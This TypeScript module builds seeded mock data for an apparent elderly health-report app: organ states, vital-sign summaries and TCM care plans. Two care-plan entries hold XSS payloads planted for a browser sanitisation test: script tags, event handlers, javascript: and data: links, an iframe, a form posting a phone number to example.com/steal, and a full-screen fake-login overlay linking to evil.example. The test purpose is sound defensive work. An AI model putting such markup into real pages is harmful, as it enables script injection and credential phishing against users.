/**
 * What the report calls answer, made from the seeded records: organ states, summaries, sleep,
 * steps, heart rate and pressure ranges, assessments with their care plans and disease answers.
 */
import type { OldUser } from '../state';
import { HIDDEN, ORGANS, dayAt, dayNumber, daysBetween, reportDay, type Organ, type PressurePoint, type ReportDay } from './records';

export const STATE_COLORS: Record<number, string> = { 1: '#cccccc', 2: '#2bb656', 3: '#ff8c00', 4: '#ae6642' };

/** A day written year-month-day, padded or not ("2023-3-5"), as the day it names; null when it names none. */
export function dayOf(value: unknown): string | null {
  const match = typeof value === 'string' ? /^(\d{4})-(\d{1,2})-(\d{1,2})$/.exec(value.trim()) : null;
  if (!match) return null;
  const [year, month, day] = match.slice(1).map(Number);
  const at = new Date(Date.UTC(year, month - 1, day));
  return at.getUTCMonth() === month - 1 && at.getUTCDate() === day ? at.toISOString().slice(0, 10) : null;
}

export const duration = (minutes: number) => `${Math.floor(minutes / 60)}小时${minutes % 60}分`;

// ---- what the calls answer ---------------------------------------------------

const THERAPY_SOUNDS = 3;
export const therapyPath = (n: number) => `/static/voice/therapy-${n}.wav`;

/** The organ states of a day as `aiInfo`; empty texts for a day without records. */
export function aiInfoOf(old: OldUser, day: string) {
  const record = reportDay(old, day);
  const empty = Object.fromEntries([...ORGANS.map(([k]) => k), ...HIDDEN].map((k) => [k, '']));
  if (!record) return { startTime: '', endTime: '', ...empty, aiContent: '', voice: '' };
  return {
    startTime: `${day} 00:00:00`,
    endTime: `${day} 23:59:59`,
    ...record.states,
    aiContent: '脏腑经络检测完成',
    voice: therapyPath((dayNumber(day) % THERAPY_SOUNDS) + 1),
  };
}

/** The most frequent state of an organ over some days, the worse one on a tie; empty text without days. */
function usualState(days: ReportDay[], organ: keyof ReportDay['states']): number | '' {
  if (days.length === 0) return '';
  const counts = new Map<number, number>();
  for (const d of days) counts.set(d.states[organ], (counts.get(d.states[organ]) ?? 0) + 1);
  return [...counts].sort((a, b) => b[1] - a[1] || b[0] - a[0])[0][0];
}

const avg = (values: number[]) => (values.length ? values.reduce((a, b) => a + b, 0) / values.length : 0);
const NO_VALUE = '--';

function figures(values: number[], decimals = 0) {
  if (values.length === 0) return { sum: 0, high: NO_VALUE, low: NO_VALUE, avg: NO_VALUE };
  const fixed = (v: number) => Number(v.toFixed(decimals));
  return { sum: values.length, high: fixed(Math.max(...values)), low: fixed(Math.min(...values)), avg: fixed(avg(values)) };
}

function pressureFigures(values: PressurePoint[]) {
  if (values.length === 0) return { sum: 0, high: NO_VALUE, low: NO_VALUE, avg: NO_VALUE };
  const sorted = [...values].sort((a, b) => a.systolic - b.systolic);
  const text = (systolic: number, diastolic: number) => `${systolic}/${diastolic}`;
  const [high, low] = [sorted[sorted.length - 1], sorted[0]];
  return {
    sum: values.length,
    high: text(high.systolic, high.diastolic),
    low: text(low.systolic, low.diastolic),
    avg: text(Math.round(avg(values.map((v) => v.systolic))), Math.round(avg(values.map((v) => v.diastolic)))),
  };
}

/** The summary of the "分析依据" cards over some days; null without records. */
export function summaryOf(old: OldUser, days: ReportDay[], times: string) {
  if (days.length === 0) return null;
  const all = (key: 'heart' | 'oxygen' | 'temp' | 'sugarBefore' | 'sugarAfter') => days.flatMap((d) => d[key].map((p) => p.value));
  return {
    oldId: old.oldId,
    times,
    data: {
      heart: figures(all('heart')),
      temp: figures(all('temp'), 1),
      blood: pressureFigures(days.flatMap((d) => d.pressure)),
      oxygen: figures(all('oxygen')),
      blood_sugar1: figures(all('sugarBefore'), 1),
      blood_sugar2: figures(all('sugarAfter'), 1),
    },
  };
}

/** The night of a day as the sleep record, or null. */
export function sleepOf(old: OldUser, day: string) {
  const night = reportDay(old, day)?.night;
  if (!night) return null;
  return {
    sleepTime: night.sleepTime,
    wakeTime: night.wakeTime,
    deepCount: duration(night.deep),
    shallowCount: duration(night.light),
    countTime: duration(night.deep + night.light),
    categories: night.slots.map((s) => s.at),
    series: [{ name: '睡眠状态', data: night.slots.map((s) => s.stage) }],
  };
}

/** The steps of the seven days up to `day`, and the totals beside them. */
export function weekStepsOf(old: OldUser, day: string) {
  const n = dayNumber(day);
  const days = Array.from({ length: 7 }, (_, i) => dayAt(n - 6 + i));
  const counts = days.map((d) => reportDay(old, d)?.steps ?? 0);
  return {
    data: { categories: days.map((d) => d.slice(5)), series: [{ name: '步数', data: counts }] },
    alldata: { todaystep: counts[6], allstep: counts.reduce((a, b) => a + b, 0) },
  };
}

export type PeriodType = 1 | 2 | 3;

interface Slot {
  label: string;
  days: ReportDay[];
}

/** The slots of a period for its charts: days of a week or month, months of a year; the organ trend of a month by weeks. */
function slotsOf(old: OldUser, start: string, end: string, type: PeriodType, byWeek = false): Slot[] {
  const days = daysBetween(start, end);
  const recordOf = (day: string) => reportDay(old, day);
  const group = (keyOf: (day: string) => string, labelOf: (key: string) => string): Slot[] => {
    const keys = [...new Set(days.map(keyOf))];
    return keys.map((key) => ({
      label: labelOf(key),
      days: days
        .filter((d) => keyOf(d) === key)
        .map(recordOf)
        .filter((d): d is ReportDay => d !== null),
    }));
  };
  if (type === 3)
    return group(
      (d) => d.slice(0, 7),
      (k) => `${Number(k.slice(5))}月`,
    );
  if (type === 2 && byWeek)
    return group(
      (d) => String(Math.floor((Number(d.slice(8)) - 1) / 7)),
      (k) => `第${Number(k) + 1}周`,
    );
  return group(
    (d) => d,
    (d) => d.slice(5),
  );
}

/** The period organ record: slots, each organ's trend points and the period's states. */
export function periodOrganOf(old: OldUser, start: string, end: string, type: PeriodType) {
  const slots = slotsOf(old, start, end, type, true);
  const all = slots.flatMap((s) => s.days);
  const point = (slot: Slot, organ: Organ) => {
    const state = usualState(slot.days, organ);
    return state === '' ? { value: 0, color: STATE_COLORS[1] } : { value: 1, color: STATE_COLORS[state] };
  };
  const datas = Object.fromEntries([...ORGANS.map(([k]) => k), ...HIDDEN].map((k) => [k, usualState(all, k)]));
  return {
    startTime: start,
    endTime: end,
    data: {
      time: slots.map((s) => s.label),
      data: Object.fromEntries(ORGANS.map(([k]) => [k, slots.map((s) => point(s, k))])),
      datas: { startTime: start, endTime: end, ...datas, aiContent: all.length ? '本期脏腑经络汇总' : '', voice: '' },
    },
  };
}

/** Heart rate per slot that has records: empty lists when the period has none. */
export function periodHeartOf(old: OldUser, start: string, end: string, type: PeriodType) {
  const slots = slotsOf(old, start, end, type).filter((s) => s.days.length > 0);
  const of = (s: Slot) => s.days.flatMap((d) => d.heart.map((p) => p.value));
  return {
    months: slots.map((s) => s.label),
    min_heart: slots.map((s) => Math.min(...of(s))),
    max_heart: slots.map((s) => Math.max(...of(s))),
    avg_heart: slots.map((s) => Math.round(avg(of(s)))),
  };
}

/** The steps of each slot that has records: a day's, or a month's in a year, so that the slots add up to the period. */
export function periodStepsOf(old: OldUser, start: string, end: string, type: PeriodType) {
  const slots = slotsOf(old, start, end, type).filter((s) => s.days.length > 0);
  return { months: slots.map((s) => s.label), max_pedometer: slots.map((s) => s.days.reduce((sum, d) => sum + d.steps, 0)) };
}

/** Measurements per range of heart rate and blood pressure. */
export function rangesOf(days: ReportDay[]) {
  const heart = days.flatMap((d) => d.heart.map((p) => p.value));
  const pressure = days.flatMap((d) => d.pressure.map((p): [number, number] => [p.systolic, p.diastolic]));
  const count = <T>(values: T[], test: (v: T) => boolean) => values.filter(test).length;
  return {
    heart: [
      { name: '60次/分以下', value: count(heart, (v) => v < 60) },
      { name: '60-100次/分', value: count(heart, (v) => v >= 60 && v <= 100) },
      { name: '100次/分以上', value: count(heart, (v) => v > 100) },
    ],
    sdp: [
      { name: '正常(<120/80)', value: count(pressure, ([s, d]) => s < 120 && d < 80) },
      { name: '正常高值(120-139/80-89)', value: count(pressure, ([s, d]) => s < 140 && d < 90 && (s >= 120 || d >= 80)) },
      { name: '高血压(≥140/90)', value: count(pressure, ([s, d]) => s >= 140 || d >= 90) },
    ],
  };
}

// ---- assessments and care plans ---------------------------------------------

export interface AssessmentEntry {
  title: string;
  zhenghou: string;
  changjian: string;
  num: string;
  yanghu: string;
  shanshi: string;
}

const plan = (...paragraphs: string[]) => paragraphs.map((p) => `<p>${p}</p>`).join('');

/** One entry per organ, in the organ table's order; its number is the position plus 1. */
const ENTRIES: Omit<AssessmentEntry, 'num'>[] = [
  {
    title: '小肠实热证',
    zhenghou: '心火下移小肠，泌别失职。',
    changjian: '小便短赤、口舌生疮、心烦。',
    yanghu: plan('<strong>作息：</strong>晚上十一点前入睡，午间小憩二十分钟。', '每日饮水一千五百毫升以上，少量多次。'),
    shanshi: plan('宜食冬瓜、绿豆、莲子心；忌辛辣煎炸。'),
  },
  {
    title: '心气虚证',
    zhenghou: '心气不足，鼓动无力，气血运行不畅。',
    changjian: '心悸气短、活动后加重、神疲乏力、自汗。',
    yanghu:
      '<h3>日常养护</h3><p>每日上午散步二十至三十分钟，以微微出汗为度，避免剧烈运动。</p>' +
      '<P>按揉内关、神门两穴，每穴三分钟，早晚各一次：</P>' +
      '<IMG SRC="/images/app/careplan-acupoint.png" WIDTH="1200" HEIGHT="600" ALT="内关穴位示意">' +
      '<p>保持心情平和，睡前用温水泡脚十五分钟。</p>',
    shanshi: plan('宜食桂圆、红枣、山药、小米粥，适量食用瘦肉补益气血。', '少饮浓茶与咖啡，晚餐宜清淡、七分饱。'),
  },
  {
    title: '肝郁气滞证',
    zhenghou: '情志不畅，肝失疏泄，气机郁滞。',
    changjian: '胁肋胀痛、善太息、情绪低落、夜寐不安。',
    // Planted for the browser test: none of it may run.
    yanghu:
      '<p>保持心情舒畅，每日晨起做舒肝操十分钟。</p>' +
      '<script>window.__carePlanScript = "script";</script>' +
      '<img src="/images/app/missing.png" onerror="window.__carePlanScript = \'onerror\'">' +
      '<p><a href="javascript:window.__carePlanScript = \'link\'">查看穴位图</a> <a href="https://example.com/liver-care">更多养护知识</a></p>' +
      '<iframe srcdoc="&lt;script&gt;parent.__carePlanScript = \'iframe\'&lt;/script&gt;"></iframe>' +
      '<form action="https://example.com/steal"><input name="phone" placeholder="手机号"></form>' +
      '<p>按揉太冲穴，每次三分钟，以酸胀为度。</p>',
    shanshi: plan('宜食玫瑰花茶、陈皮、芹菜、菠菜；少食油腻。', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">食谱下载</a>'),
  },
  {
    title: '胃阴不足证',
    zhenghou: '胃阴亏虚，胃失濡养，和降失司。',
    changjian: '胃脘隐痛、饥不欲食、口燥咽干。',
    yanghu: plan('三餐定时定量，细嚼慢咽，饭后半小时再活动。'),
    shanshi: plan('宜食百合、银耳、麦冬粥；忌烟酒与辛辣。'),
  },
  {
    title: '大肠湿热证',
    zhenghou: '湿热蕴结大肠，传导失职。',
    changjian: '腹痛、大便黏滞、肛门灼热。',
    yanghu: plan('保持腹部温暖，顺时针揉腹每日两次。'),
    shanshi: plan('宜食薏米、赤小豆、马齿苋；少食甜腻。'),
  },
  {
    title: '胆郁痰扰证',
    zhenghou: '胆失疏泄，痰热内扰。',
    changjian: '口苦、惊悸不宁、失眠多梦。',
    yanghu: plan('睡前避免看手机，可听舒缓音乐。'),
    shanshi: plan('宜食竹茹、陈皮、冬瓜汤。'),
  },
  {
    title: '脾气虚证',
    zhenghou: '脾气不足，运化失健，气血生化乏源。',
    changjian: '食少腹胀、大便溏薄、肢体倦怠。',
    yanghu: plan('饭后散步十五分钟，避免久坐久卧。', '艾灸足三里，每次十分钟。'),
    shanshi: plan('宜食山药、茯苓、白扁豆、莲子；少食生冷。'),
  },
  {
    title: '肺气虚证',
    zhenghou: '肺气不足，卫外不固。',
    changjian: '咳喘无力、气短、易感冒。',
    yanghu: plan('练习腹式呼吸，每日三次，每次五分钟。'),
    shanshi: plan('宜食百合、杏仁、梨、白萝卜。'),
  },
  {
    title: '肾气不固证',
    zhenghou: '肾气亏虚，封藏失职。',
    changjian: '腰膝酸软、夜尿频多、耳鸣。',
    yanghu: plan('注意腰部保暖，睡前搓热双手按揉腰眼。'),
    shanshi: plan('宜食黑豆、核桃、山药、枸杞。'),
  },
  {
    title: '膀胱湿热证',
    zhenghou: '湿热蕴结膀胱，气化不利。',
    changjian: '尿频尿急、小便灼热。',
    yanghu: plan('勤饮水，勿憋尿。'),
    shanshi: plan('宜食冬瓜、玉米须茶。'),
  },
  {
    title: '三焦气滞证',
    zhenghou: '三焦气机不畅，水道不利。',
    changjian: '胸腹胀满、浮肿。',
    yanghu: plan('适度拍打上臂外侧三焦经。'),
    shanshi: plan('宜食陈皮、萝卜、佛手。'),
  },
  {
    title: '心包痰阻证',
    zhenghou: '痰浊内阻，心包受扰。',
    changjian: '胸闷、心烦、头身困重。',
    // Planted for the browser test: a link styled to lie over the whole screen.
    yanghu:
      '<p style="color: #2b6cb0; font-weight: bold; text-align: center">保持室内通风，避免情绪激动。</p>' +
      '<p><a href="https://evil.example/login.html" style="position: fixed; inset: 0; z-index: 2147483647; display: flex; align-items: center; justify-content: center; background: #ffffff; color: #c00; font-size: 22px">登录已过期，请点此重新登录</a></p>' +
      '<p>每晚睡前缓慢深呼吸十次，放松胸廓。</p>',
    shanshi: plan('宜食薏米、山楂、荷叶茶。'),
  },
];

export const assessments: AssessmentEntry[] = ENTRIES.map((e, i) => ({ ...e, num: String(i + 1) }));

/** The assessment of a set of organ states: the first organ in state 4, else in state 3; none when all are well. */
export function assessmentOf(states: Record<string, unknown>): AssessmentEntry | Record<string, never> {
  for (const wanted of [4, 3]) {
    const at = ORGANS.findIndex(([k]) => Number(states[k]) === wanted);
    if (at >= 0) return assessments[at];
  }
  return {};
}

// ---- organ state and disease analysis -----------------------------------------

const ORGAN_WORDS: Record<number, string> = {
  1: '检测信号不足，暂无法判断，请保持手表佩戴。',
  2: '经络通畅，功能正常，请继续保持良好的作息。',
  3: '经络气血壅滞，属实症，宜疏通调理，避免劳累。',
  4: '经络气血不足，属虚症，宜温补调养，注意休息。',
};

/** The organ of a request: its key, its name or its position. */
export function organOf(value: unknown): (typeof ORGANS)[number] | undefined {
  return ORGANS.find(([k, name], i) => value === k || value === name || String(value) === String(i));
}

export function organRecordOf(old: OldUser, day: string, organ: (typeof ORGANS)[number]) {
  const record = reportDay(old, day);
  const [key, name] = organ;
  if (!record) return { create_time: `${day} 00:00:00`, update_time: `${day} 00:00:00`, status: 0, content: `${name}：该日暂无检测数据。` };
  const status = record.states[key];
  return {
    create_time: `${day} 06:00:00`,
    update_time: `${day} 20:${String(dayNumber(day) % 60).padStart(2, '0')}:00`,
    status,
    content: `${name}：${ORGAN_WORDS[status]}`,
  };
}

const DISEASE_NAMES = ['脑梗', '心梗'];

/** The answer to one disease question for a day, or null for a day without records. */
export function diseaseAnswerOf(old: OldUser, day: string, type: 0 | 1): string | null {
  const record = reportDay(old, day);
  if (!record) return null;
  const risk = old.story!.profile.risk[type];
  const sys = Math.round(avg(record.pressure.map((v) => v.systolic)));
  const heart = Math.round(avg(record.heart.map((v) => v.value)));
  const basis = type === 0 ? `当日平均血压${sys}/${Math.round(avg(record.pressure.map((v) => v.diastolic)))}mmHg` : `当日平均心率${heart}次/分`;
  const advice = risk === '低' ? '请保持规律作息与适量运动。' : '建议近期到医院复查，遵医嘱规律服药。';
  return `${DISEASE_NAMES[type]}风险${risk}（${basis}），${advice}`;
}
